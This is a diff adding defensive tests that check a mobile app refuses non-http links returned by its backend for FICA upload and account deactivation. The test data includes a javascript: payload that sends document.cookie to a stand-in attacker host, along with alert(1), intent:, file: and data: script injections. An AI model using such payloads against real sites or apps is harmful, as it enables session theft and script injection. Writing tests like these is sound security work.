@@ -76,6 +76,29 @@ describe('account actions that lead to pages', () => {
     for (const line of lines) expect(platform.log.linesStartingWith(line)).toHaveLength(1);
   });
 
+  // The link answers are the backend's; a hostile or broken one must never run as a script in the page.
+  describe.each([
+    ['FICA link', ficaUpload, 'GET /api/v1/identity/fica-link/*'],
+    ['Deactivate account link', deactivateAccount, 'GET /api/v1/user/deactive-account'],
+  ] as const)('a %s that is no web address', (what, action, route) => {
+    it.each([
+      ['javascript:fetch("https://evil.test/?c="+document.cookie)', 'javascript:'],
+      ['JavaScript:alert(1)', 'javascript:'],
+      [' javascript:alert(1)', 'none'],
+      ['intent://scan/#Intent;scheme=zxing;end', 'intent:'],
+      ['file:///data/data/com.brakvel.mobile/files/x', 'file:'],
+      ['data:text/html,<script>alert(1)</script>', 'data:'],
+    ])('%p is refused with a log line and loads nothing', async (link, scheme) => {
+      const { shell, platform } = setup();
+      server().faults.set(route, { status: 200, body: JSON.stringify({ data: link }) });
+      shell.update({ currentSection: 'home' });
+      await action(shell);
+      expect(platform.webView.loads).toEqual([]);
+      expect(shell.state()).toMatchObject({ currentSection: 'home', pageLoading: false });
+      expect(platform.log.lines).toContain(`${what} refused: not an http or https address (scheme ${scheme})`);
+    });
+  });
+
   it('opens the deactivation page, or logs why not', async () => {
     const { shell, platform } = setup();
     await deactivateAccount(shell);
